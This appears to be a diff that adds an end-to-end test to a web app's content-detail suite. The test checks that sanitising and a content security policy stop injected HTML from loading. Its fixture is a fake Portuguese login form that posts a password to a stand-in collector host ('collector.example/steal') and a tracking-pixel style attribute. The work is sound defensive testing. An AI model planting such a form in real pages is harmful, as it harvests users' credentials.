@@ -149,4 +149,36 @@ describe('content detail', () => {
     expect(leftovers).toEqual([]);
     expect(app.errors).toEqual([]);
   });
+
+  it('keeps its own policy with no server headers: no inline script, no form, no picture from a style', async () => {
+    const form =
+      '<p>Entre para continuar</p><form action="https://collector.example/steal" method="post">' +
+      '<input type="password" name="p" id="hostile-password"><button id="hostile-submit">Entrar</button></form>' +
+      '<p id="tracked" style="background:url(https://tracker.example/pixel.png)">Notícia</p>';
+    app = await openApp({
+      path: '/home/common/list/details/67',
+      service: { GetMenus: MENU, GetDadosConteudo: detailAnswer({ ...HOSTILE_DETAIL, Id: 67, DescricaoCompleta: form, SubConteudos: [] }) },
+    });
+    const foreign: string[] = [];
+    app.page.on('request', (request) => {
+      if (!request.url().startsWith(app!.baseUrl)) foreign.push(request.url());
+    });
+    // The built app is served here without any policy header, as a phone shell would load it.
+    await expect.poll(() => app!.page.locator('app-details-page .title').textContent()).toBe('Hostil');
+    await idle(app);
+
+    expect(await app.page.locator('form[action*="collector"], #hostile-password, #hostile-submit').count()).toBe(0);
+    expect(await app.page.locator('#tracked').getAttribute('style')).toBeNull();
+    expect(await app.page.locator('app-details-page').textContent()).toContain('Entre para continuar');
+    const inline = await app.page.evaluate(async () => {
+      const refused = new Promise<string>((resolve) => document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }));
+      const script = document.createElement('script');
+      script.textContent = 'window.__inline = 1';
+      document.head.append(script);
+      return { ran: (window as { __inline?: number }).__inline ?? null, directive: await refused };
+    });
+    expect(inline).toEqual({ ran: null, directive: 'script-src-elem' });
+    expect(foreign.filter((address) => /collector|tracker/.test(address))).toEqual([]);
+    expect(app.errors).toEqual([]);
+  });
 });
